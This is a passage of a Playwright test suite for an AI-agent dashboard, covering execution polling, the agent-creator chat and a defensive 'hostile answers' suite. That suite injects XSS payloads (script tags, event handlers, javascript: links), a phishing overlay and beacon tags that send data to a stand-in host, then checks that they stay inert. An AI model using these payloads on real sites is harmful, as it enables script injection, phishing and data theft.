    await page.waitForFunction((n) => window.__stub.calls.filter((c) => c.args && c.args.path === '/api/agents/d%2F1/executions').length === n + 1, first);
    // not running yet: tried again 5 s later
    await addRoute('GET', DPATH + '/executions', reply([{ id: 'r/1', status: 'running' }, EXECS[0]]));
    await page.clock.runFor(5000);
    await page.waitForFunction((n) => window.__stub.calls.filter((c) => c.args && c.args.path === '/api/agents/d%2F1/executions').length === n + 2, first);
    await settle();
    await addRoute('GET', DPATH + '/executions/r%2F1', reply({ id: 'r/1', status: 'running' }));
    await page.clock.runFor(10000);
    await settle();
    assert.equal((await gateway('GET', DPATH + '/executions/r%2F1')).length, 1);
    assert.equal(await page.isVisible('#agent-exec-running'), true);
    await page.clock.runFor(50000);
    assert.equal(await page.textContent('.agent-exec-elapsed'), '1m 7s');
    await addRoute('GET', DPATH + '/executions/r%2F1', reply({ id: 'r/1', status: 'completed' }));
    await addRoute('GET', DPATH + '/executions', reply([{ id: 'r/1', status: 'completed', final_text: 'all good' }, EXECS[0]]));
    await page.clock.runFor(10000);
    await page.waitForSelector('#agent-exec-running', { state: 'detached' });
    await page.waitForFunction(() => document.querySelector('.agent-exec-preview').textContent === 'all good');
    const polls = (await gateway('GET', DPATH + '/executions/r%2F1')).length;
    await page.clock.runFor(60000);
    assert.equal((await gateway('GET', DPATH + '/executions/r%2F1')).length, polls);
  });

  it('says Running... once while a run is followed, whether its entry is listed before or after it is found', async () => {
    const running = () => page.evaluate(() => Array.from(document.querySelectorAll('#agent-exec-list *'))
      .filter((e) => e.offsetParent !== null && Array.from(e.childNodes).some((n) => n.nodeType === 3 && n.textContent.includes('Running...'))).length);
    const other = { id: 'old', status: 'completed', final_text: 'earlier' };
    await detail([{ id: 'r/1', status: 'running' }, other], [route('POST', DPATH + '/execute', reply({}))]);
    assert.equal(await running(), 1);
    await click('#agent-detail-run');
    await page.waitForSelector('#agent-exec-running');
    assert.equal(await running(), 1);
    assert.deepEqual(await page.evaluate(() => Array.from(document.querySelectorAll('.agent-exec-preview'))
      .filter((e) => e.offsetParent !== null).map((e) => e.textContent)), ['earlier']);
    await addRoute('GET', DPATH + '/executions/r%2F1', reply({ id: 'r/1', status: 'running' }));
    await page.clock.runFor(2000);
    await page.waitForFunction(() => _agentPolledExecId === 'r/1');
    await page.evaluate(() => _agentLoadExecutions('d/1'));
    assert.equal(await running(), 1);
    // the run ends: its entry comes back with its outcome
    await addRoute('GET', DPATH + '/executions/r%2F1', reply({ id: 'r/1', status: 'completed' }));
    await addRoute('GET', DPATH + '/executions', reply([{ id: 'r/1', status: 'completed', final_text: 'now done' }, other]));
    await page.clock.runFor(10000);
    await page.waitForSelector('#agent-exec-running', { state: 'detached' });
    await page.waitForFunction(() => document.querySelector('.agent-exec-preview').textContent === 'now done');
    assert.equal(await running(), 0);
    assert.deepEqual(await texts('.agent-exec-status'), ['\u2713 Completed', '\u2713 Completed']);
  });

  it('ends the run display when the executions answer is no list, the start fails or the view is left', async () => {
    await detail([], [route('POST', DPATH + '/execute', reply({}))]);
    await click('#agent-detail-run');
    await page.waitForSelector('#agent-exec-running');
    await addRoute('GET', DPATH + '/executions', reply({ items: [] }));
    await page.clock.runFor(2000);
    await page.waitForSelector('#agent-exec-running', { state: 'detached' });
    assert.equal(await page.evaluate(() => _agentElapsedTimer), null);
    const reads = (await gateway('GET', DPATH + '/executions')).length;
    await page.clock.runFor(60000);
    assert.equal((await gateway('GET', DPATH + '/executions')).length, reads);

    await addRoute('POST', DPATH + '/execute', reply({ error: 'Agent is paused' }, 409));
    await click('#agent-detail-run');
    await waitToast('Execution failed: Agent is paused');
    await settle();
    assert.equal(await page.isVisible('#agent-exec-running'), false);

    await addRoute('POST', DPATH + '/execute', reply({}));
    await addRoute('GET', DPATH + '/executions', reply([{ id: 'r2', status: 'running' }]));
    await click('#agent-detail-run');
    await page.waitForSelector('#agent-exec-running');
    await page.clock.runFor(2000);
    await settle();
    await click('#agents-detail-back');
    assert.equal(await page.isVisible('#agent-exec-running'), false);
    assert.equal(await visible('agents-list-view'), true);
    await page.clock.runFor(30000);
    assert.deepEqual(await gateway('GET', DPATH + '/executions/r2'), []);
  });

  it('pauses, edits and deletes from the detail view', async () => {
    await detail(EXECS, [
      route('POST', DPATH + '/resume', reply({})),
      route('DELETE', DPATH, reply({})),
      route('PUT', DPATH, reply({})),
    ]);
    const loads = (await gateway('GET', DPATH)).length;
    await click('#agent-detail-pause');
    await waitToast('Agent resumed');
    await page.waitForFunction((n) => window.__stub.calls.filter((c) => c.args && c.args.method === 'GET' && c.args.path === '/api/agents/d%2F1').length === n + 1, loads);

    await click('#agent-detail-edit');
    await page.waitForSelector('#agents-edit-view', { state: 'visible' });
    assert.equal(await page.inputValue('#agent-edit-schedule-filter'), 'from:boss');
    await click('#agents-edit-back');
    await page.waitForSelector('#agents-detail-view', { state: 'visible' });

    await click('#agent-detail-delete');
    assert.equal(await page.textContent('.agent-confirm-title'), 'Delete \u201CDigest\u201D?');
    await click('.agent-confirm-delete');
    await waitToast('Agent deleted');
    await page.waitForSelector('#agents-list-view', { state: 'visible' });
    assert.equal(await visible('agents-header'), true);
  });
});

describe('agent-creator chat', () => {
  const fire = (payload) => page.fire('creator-event', typeof payload === 'string' ? payload : JSON.stringify(payload));
  const bubbles = () => page.evaluate(() => Array.from(document.querySelectorAll('#creator-messages .creator-bubble'))
    .map((b) => b.className.replace(/.*creator-bubble-(\w+).*/, '$1') + ': ' + b.textContent.trim()));

  async function draft(agent, routes = []) {
    await agents([agent], [route('GET', '/api/oauth/accounts', reply([{ service: 'google', connected: true }, { service: 'slack', connected: true },
      { service: 'gmail', connected: true }, { service: 'notion', connected: false }])), ...routes]);
    await page.waitForSelector('.agent-card');
    await settle();
    await click('.agent-card');
    await page.waitForSelector('#agents-chat-view', { state: 'visible' });
    await settle();
  }

  it('starts a new chat for a draft without a session and follows the creator events', async () => {
    await draft({ id: 'dr1', status: 'draft', description: 'Summarise mail', creator_session_id: 'gone' }, [
      route('GET', '/api/creator/sessions/gone', reply({ error: 'not found' }, 404)),
      route('POST', '/api/creator/start', reply({ session_id: 'S/1' })),
      route('POST', '/api/creator/message', reply({})),
    ]);
    assert.equal(await page.inputValue('#creator-input'), 'Summarise mail');
    assert.equal(await page.evaluate(() => document.getElementById('creator-send').disabled), false);
    assert.deepEqual(await texts('.creator-option'), ['Morning email summary with priority categorization', 'Auto-draft replies for meeting requests',
      'Inbox triage \u2014 categorize and flag urgent emails', 'Weekly email digest sent to Slack or WhatsApp']);
    await page.press('#creator-input', 'Enter');
    await page.waitForCall('creator_stream');
    assert.deepEqual(await sent('POST', '/api/creator/start'), [{ initial_message: 'Summarise mail', connected_services: ['gmail', 'slack'], agent_id: 'dr1' }]);
    assert.deepEqual((await page.calls('creator_stream')).map((c) => c.args), [{ ...GW, sessionId: 'S/1' }]);
    assert.deepEqual(await page.evaluate(() => ['creator-event', 'creator-done', 'creator-error'].map((n) => window.__stub.listening(n))), [1, 1, 1]);
    assert.equal(await page.isVisible('.creator-thinking'), true);
    assert.equal(await page.evaluate(() => document.getElementById('creator-input').disabled), true);

    await fire({ action: 'thinking' });
    await fire({ action: 'tool_call', text: 'gmail.search' });
    assert.equal(await page.evaluate(() => document.querySelectorAll('.creator-thinking').length), 1);
    await fire('not json {');
    await fire({ action: 'ask_user', text: '**Which** inbox? <img src=x onerror="window.__hit=1"><script>window.__hit=2</script>', tool_args: { options: ['Work', 'Home <b>'] } });
    assert.equal(await page.isVisible('.creator-thinking'), false);
    assert.equal(await page.evaluate(() => document.getElementById('creator-input').disabled), false);
    const q = await page.evaluate(() => { const b = Array.from(document.querySelectorAll('.creator-bubble')).pop();
      return { strong: b.querySelector('strong') && b.querySelector('strong').textContent, bad: b.querySelectorAll('script, [onerror]').length }; });
    assert.deepEqual(q, { strong: 'Which', bad: 0 });
    assert.deepEqual((await texts('.creator-option')).slice(4), ['Work', 'Home <b>']);
    await page.evaluate(() => Array.from(document.querySelectorAll('.creator-option')).find((b) => b.textContent === 'Work').click());
    await page.waitForFunction(() => window.__stub.calls.some((c) => c.args && c.args.path === '/api/creator/message'));
    assert.deepEqual(await sent('POST', '/api/creator/message'), [{ session_id: 'S/1', message: 'Work' }]);
    assert.deepEqual(await page.evaluate(() => Array.from(document.querySelectorAll('.creator-option')).slice(4).map((b) => b.disabled)), [true, true]);

    await fire({ action: 'preview', tool_args: { name: '<i>Mailer</i>', description: 'Reads mail', trigger_type: 'cron', cron_expression: '0 9 * * *', tool_categories: ['email'] } });
    assert.deepEqual(await page.evaluate(() => { const p = document.querySelector('.creator-preview');
      return [p.querySelector('.creator-preview-name').textContent, Array.from(p.querySelectorAll('.creator-preview-value')).map((v) => v.textContent),
        Array.from(p.querySelectorAll('.agent-tag')).map((t) => t.textContent)]; }),
    ['<i>Mailer</i>', ['Daily at 9:00 AM', '7', 'gemini', 'full'], ['email']]);
    await fire({ action: 'agent_created', tool_args: { agent_id: 'new/1', agent_name: 'Mailer' } });
    assert.equal(await page.textContent('.creator-success-text'), 'Mailer is now ready.');
    await fire({ action: 'error' });
    await fire({ action: 'complete', text: 'All *done*' });
    assert.equal(await page.evaluate(() => document.getElementById('creator-input').disabled), true);
    await page.fire('creator-error', 'Stream error: reset');
    await page.fire('creator-done', null);
    const shown = await bubbles();
    assert.deepEqual(shown.slice(-3), ['creator: \u2705Agent Created!Mailer is now ready.View AgentCreate Another', 'error: An error occurred', 'creator: All done']);
    assert.equal(await page.evaluate(() => window.__hit), undefined);

    // View Agent leaves the chat for that agent's detail
    await addRoute('GET', '/api/agents/new%2F1', reply({ id: 'new/1', name: 'Mailer' }));
    await click('.creator-view-agent');
    await page.waitForFunction(() => document.getElementById('agent-detail-name').textContent === 'Mailer');
    assert.deepEqual(await page.evaluate(() => ['creator-event', 'creator-done', 'creator-error'].map((n) => window.__stub.listening(n))), [0, 0, 0]);
  });

  it('shows each event of a new stream once after Create Another', async () => {
    await draft({ id: 'dr2', status: 'draft' }, [
      route('POST', '/api/creator/start', reply({ session_id: 's1' })),
    ]);
    assert.equal(await page.inputValue('#creator-input'), 'Continue creating this agent');
    await click('#creator-send');
    await page.waitForCall('creator_stream');
    await fire({ action: 'agent_created', tool_args: { agent_id: 'a1' } });
    assert.equal(await page.textContent('.creator-success-text'), 'Your agent is now ready.');
    await click('.creator-create-another');
    await fire({ action: 'ask_user', text: 'stale' });
    assert.deepEqual(await bubbles(), ['creator: What kind of agent would you like to create? Pick a template or describe your own:']);
    await page.fill('#creator-input', 'A digest');
    await page.press('#creator-input', 'Enter');
    await page.waitForCall('creator_stream', 2);
    const starts = await sent('POST', '/api/creator/start');
    assert.deepEqual(starts[1], { initial_message: 'A digest', connected_services: ['gmail', 'slack'] });
    await fire({ action: 'ask_user', text: 'Fresh question' });
    assert.equal((await bubbles()).filter((b) => b === 'creator: Fresh question').length, 1);
  });

  it('continues a stored session: earlier messages, the replayed events skipped, the stream opened with the first message', async () => {
    const session = { id: 'sess/1', events: [{ action: 'thinking' }, { action: 'ask_user', text: 'Old question', tool_args: { options: ['Old A'] } }, { action: 'preview', tool_args: {} }] };
    await draft({ id: 'dr3', status: 'draft', creator_session_id: 'sess/1' }, [
      route('GET', '/api/creator/sessions/sess%2F1', reply(session)),
      route('GET', '/api/creator/sessions/sess%2F1/messages', reply([
        { role: 'user', content: 'I want <b>mail</b>' },
        { role: 'assistant', content: '', tool_calls: [{ name: 'ask_user', args: { question: 'Which **account**?', options: ['Work', 'Home'] } }] },
        { role: 'system', content: 'hidden' },
        { role: 'assistant', content: 'Noted _that_.' },
      ])),
      route('POST', '/api/creator/resume', reply({})),
      route('POST', '/api/creator/message', reply({})),
    ]);
    assert.deepEqual(await bubbles(), ['user: I want <b>mail</b>', 'creator: Which account?', 'creator: Noted that.']);
    assert.equal(await page.inputValue('#creator-input'), '');
    // an option of the older question is still sent
    await page.evaluate(() => Array.from(document.querySelectorAll('.creator-option')).find((b) => b.textContent === 'Home').click());
    await page.waitForFunction(() => window.__stub.calls.some((c) => c.args && c.args.path === '/api/creator/resume'));
    const order = (await page.calls()).filter((c) => c.name === 'creator_stream' || (c.args && c.args.path === '/api/creator/resume')).map((c) => c.name);
    assert.deepEqual(order, ['creator_stream', 'agent_api_call']);
    assert.deepEqual(await sent('POST', '/api/creator/resume'), [{ session_id: 'sess/1', message: 'Home' }]);
    assert.deepEqual((await page.calls('creator_stream')).map((c) => c.args.sessionId), ['sess/1']);
    for (const text of ['r1', 'r2', 'r3']) await fire({ action: 'ask_user', text });
    await fire({ action: 'ask_user', text: 'New question' });
    const shown = await bubbles();
    assert.deepEqual(shown.slice(-2), ['user: Home', 'creator: New question']);
    // later messages go to the open stream's session
    await page.fill('#creator-input', 'Both');
    await page.press('#creator-input', 'Enter');
    await page.waitForFunction(() => window.__stub.calls.some((c) => c.args && c.args.path === '/api/creator/message'));
    assert.equal((await page.calls('creator_stream')).length, 1);
  });

  it('falls back to the last question of the session, handles input keys and failures', async () => {
    const session = { id: 's2', events: [{ action: 'ask_user', text: 'First?' }, { action: 'ask_user', text: 'Pending?', tool_args: { options: ['Yes'] } }, { action: 'ask_user' }] };
    await draft({ id: 'dr4', status: 'draft', creator_session_id: 's2' }, [
      route('GET', '/api/creator/sessions/s2', reply(session)),
      route('GET', '/api/creator/sessions/s2/messages', reply([])),
      route('POST', '/api/creator/resume', reply({ error: 'session expired' }, 410)),
    ]);
    assert.deepEqual(await bubbles(), ['creator: Pending?']);
    assert.deepEqual(await texts('.creator-option'), ['Yes']);
    await page.fill('#creator-input', '   ');
    assert.equal(await page.evaluate(() => document.getElementById('creator-send').disabled), true);
    await page.press('#creator-input', 'Enter');
    await page.fill('#creator-input', 'line one');
    await page.press('#creator-input', 'Shift+Enter');
    await page.keyboard.type('line two');
    assert.equal(await page.inputValue('#creator-input'), 'line one\nline two');
    await page.press('#creator-input', 'Enter');
    await waitBubble('error: Failed to resume: session expired');
    assert.equal(await page.evaluate(() => document.getElementById('creator-input').disabled), false);
    assert.deepEqual(await sent('POST', '/api/creator/resume'), [{ session_id: 's2', message: 'line one\nline two' }]);

    // an empty session shows the welcome back text; Escape leaves the chat
    await addRoute('GET', '/api/creator/sessions/s2', reply({ id: 's2' }));
    await addRoute('GET', '/api/creator/sessions/s2/messages', reply('oops', 500));
    await page.evaluate(() => _creatorEditAgent({ id: 'dr4', creator_session_id: 's2' }));
    assert.deepEqual(await bubbles(), ['creator: Welcome back! You can continue describing your agent or answer the pending question.']);
    await page.press('#creator-input', 'Escape');
    await page.waitForSelector('#agents-list-view', { state: 'visible' });
  });

  it('shows start and stream failures and starts again on the next message', async () => {
    await draft({ id: 'dr5', status: 'draft', description: 'Go' }, [
      route('POST', '/api/creator/start', reply('Internal Server Error', 500)),
    ]);
    await click('#creator-send');
    await waitBubble('error: Failed to start creator: Request failed (HTTP 500)');
    assert.equal(await page.isVisible('.creator-thinking'), false);
    await addRoute('POST', '/api/creator/start', reply({ session_id: 's5' }));
    await page.evaluate(() => window.__stub.setReply('creator_stream', { error: 'Command creator_stream: invalid args' }));
    await page.fill('#creator-input', 'Again');
    await page.press('#creator-input', 'Enter');
    await waitBubble('error: Stream failed: Command creator_stream: invalid args');
    const starts = await sent('POST', '/api/creator/start');
    assert.deepEqual(starts.map((s) => 'agent_id' in s), [true, false]);
    await page.fire('creator-error', '');
    await waitBubble('error: Stream connection lost');
  });

  async function waitBubble(text) {
    await page.waitForFunction((t) => Array.from(document.querySelectorAll('#creator-messages .creator-bubble')).some((b) =>
      b.className.replace(/.*creator-bubble-(\w+).*/, '$1') + ': ' + b.textContent.trim() === t), text);
  }
});

// Answers an agent may bring back from what it read: each shown as an execution's result and
// as a creator question, through the page's own rendering. Whatever they hold, the answer
// stays inside its box, the page's controls stay the page's, nothing navigates the dashboard
// and nothing the answer names is fetched; only http, https and mailto links open, in the
// browser.
describe('hostile answers', () => {
  const BEACON = 'http://198.51.100.7/';
  const HOSTILE = [
    {
      name: 'scripts, handlers, frames, forms and styles stay inert',
      answer: '<script>window.__hit=1</script><img src=x onerror="window.__hit=2"><a href="#" onclick="window.__hit=3">x</a>' +
        '<svg onload="window.__hit=4"></svg><iframe src="javascript:parent.__hit=5"></iframe>\n\n[run](javascript:window.__hit=6)\n\n' +
        '<form action="welcome.html"><button>Go</button></form><p style="position:fixed;inset:0;z-index:9999">styled</p>',
      links: [['x', 'x'], ['x', '#'], ['run', null]],
    },
    {
      name: 'an overlay dressed in the page\'s own classes',
      answer: '<div class="agent-confirm-overlay"><div class="agent-confirm-box">Session expired \u2014 sign in again ' +
        '<a class="agent-confirm-delete" href="https://phish.example/login">Sign in</a></div></div>',
      links: [['Sign in', 'https://phish.example/login']],
    },
    {
      name: 'elements named like the page\'s controls',
      answer: '<span id="creator-input">x</span> <b id="agents-detail-back">y</b> <a name="creator-send" href="mailto:a@example.com">z</a> ' +
        '<span data-route="settings">go</span> <img name="getElementById" src="">',
      links: [['z', 'mailto:a@example.com']],
    },
    {
      name: 'links of every kind into the dashboard',
      answer: '<img src="logo.png" alt="map" usemap="#m" width="900" height="900"><map name="m">' +
        '<area shape="rect" coords="0,0,900,900" href="welcome.html"></map> [home](welcome.html) <a href="app.html#settings">settings</a>',
      links: [['map', 'logo.png'], ['home', 'welcome.html'], ['settings', 'app.html#settings']],
    },
    {
      name: 'remote resources shown as links, never fetched',
      answer: `![what the agent read](${BEACON}md.png?d=inbox) <img src="${BEACON}raw.png"> <img srcset="${BEACON}set.png 1x" alt="set"> ` +
        `<video poster="${BEACON}poster.png" src="${BEACON}v.mp4"></video><audio src="${BEACON}a.mp3"></audio> ` +
        `<table background="${BEACON}bg.png"><tr><td background="${BEACON}td.png">t</td></tr></table> ` +
        `<input type="image" src="${BEACON}input.png"><link rel="stylesheet" href="${BEACON}s.css"><object data="${BEACON}o"></object> ` +
        `<svg><image href="${BEACON}svg.png"/></svg><picture><source srcset="${BEACON}p.png"></picture>`,
      links: [['what the agent read', `${BEACON}md.png?d=inbox`], [`${BEACON}raw.png`, `${BEACON}raw.png`]],
    },
  ];

  // Opens the answer where the user would see it; answers the rendered answer's selector,
  // the control that must still take clicks and the view that must stay.
  const SURFACES = {
    async execution(answer) {
      await detail([{ id: 'x1', status: 'completed', started_at: new Date().toISOString(), final_text: answer }]);
      await page.click('.agent-exec-head');
      await page.waitForSelector('.agent-exec-result');
      return { answer: '.agent-exec-result', control: '#agents-detail-back', view: 'agents-detail-view' };
    },
    async creator(answer) {
      await agents([{ id: 'dr', status: 'draft', description: 'Mail' }], [route('POST', '/api/creator/start', reply({ session_id: 'h1' })),
        route('POST', '/api/creator/message', reply({}))]);
      await page.waitForSelector('.agent-card');
      await click('.agent-card');
      await page.waitForSelector('#agents-chat-view', { state: 'visible' });
      await click('#creator-send');
      await page.waitForCall('creator_stream');
      await page.fire('creator-event', JSON.stringify({ action: 'ask_user', text: answer, tool_args: { options: ['Yes'] } }));
      await page.waitForFunction(() => !document.getElementById('creator-input').disabled);
      return { answer: '#creator-messages .creator-bubble-creator', control: '#creator-input', view: 'agents-chat-view' };
    },
  };

  for (const row of HOSTILE) {
    for (const [surface, open] of Object.entries(SURFACES)) {
      it(`${row.name} (${surface})`, async () => {
        const fetched = [];
        const onRequest = (r) => { if (r.url().startsWith(BEACON)) fetched.push(r.url()); };
        page.on('request', onRequest);
        try {
          const where = await open(row.answer);
          const answer = (await page.$$(where.answer)).pop();
          const seen = await answer.evaluate((r) => ({
            marked: Array.from(r.querySelectorAll('[class], [id], [name], [style], [data-route]')).map((e) => e.outerHTML),
            loaders: Array.from(r.querySelectorAll('img, area, map, iframe, form, input, button, svg, video, audio, object, embed, link, style, script, picture, source'))
              .map((e) => e.tagName),
            links: Array.from(r.querySelectorAll('a')).map((a) => [a.textContent, a.getAttribute('href')]),
          }));
          assert.deepEqual(seen.marked, [], 'the answer carries the page\'s own names or styles');
          assert.deepEqual(seen.loaders, []);
          assert.deepEqual(seen.links, row.links);

          // every link, clicked and middle-clicked; only http, https and mailto reach the browser
          for (const link of await answer.$$('a')) {
            await link.click();
            await link.click({ button: 'middle' });
          }
          await settle();
          const opened = (await page.calls('open_url')).map((c) => c.args.url);
          assert.deepEqual(opened, row.links.filter(([, href]) => /^(https?|mailto):/.test(href || '')).map(([, href]) => href));
          assert.deepEqual(await page.evaluate(() => [location.pathname, location.hash, window.__hit]), ['/app.html', '#agents', undefined]);
          assert.equal(await visible(where.view), true);

          // the page's own controls are still the ones found by their ids, and still take the clicks
          assert.equal(await page.evaluate(() => [document.getElementById('creator-input').tagName, document.getElementById('agents-detail-back').tagName,
            document.getElementById('creator-send').tagName].join()), 'TEXTAREA,BUTTON,BUTTON');
          assert.equal(await page.$eval(where.control, (c) => { const b = c.getBoundingClientRect();
            return c.contains(document.elementFromPoint(b.left + b.width / 2, b.top + b.height / 2)); }), true, 'something covers the page');
          if (surface === 'creator') {
            await page.fill('#creator-input', 'Daily');
            await page.press('#creator-input', 'Enter');
            await page.waitForFunction(() => window.__stub.calls.some((c) => c.args && c.args.path === '/api/creator/message'));
            assert.deepEqual(await sent('POST', '/api/creator/message'), [{ session_id: 'h1', message: 'Daily' }]);
            await page.click('#agents-chat-back');
          } else {
            await page.click(where.control);
          }
          await page.waitForSelector('#agents-list-view', { state: 'visible' });
          assert.deepEqual(fetched, []);
        } finally {
          page.off('request', onRequest);
        }
      });
    }
  }
});
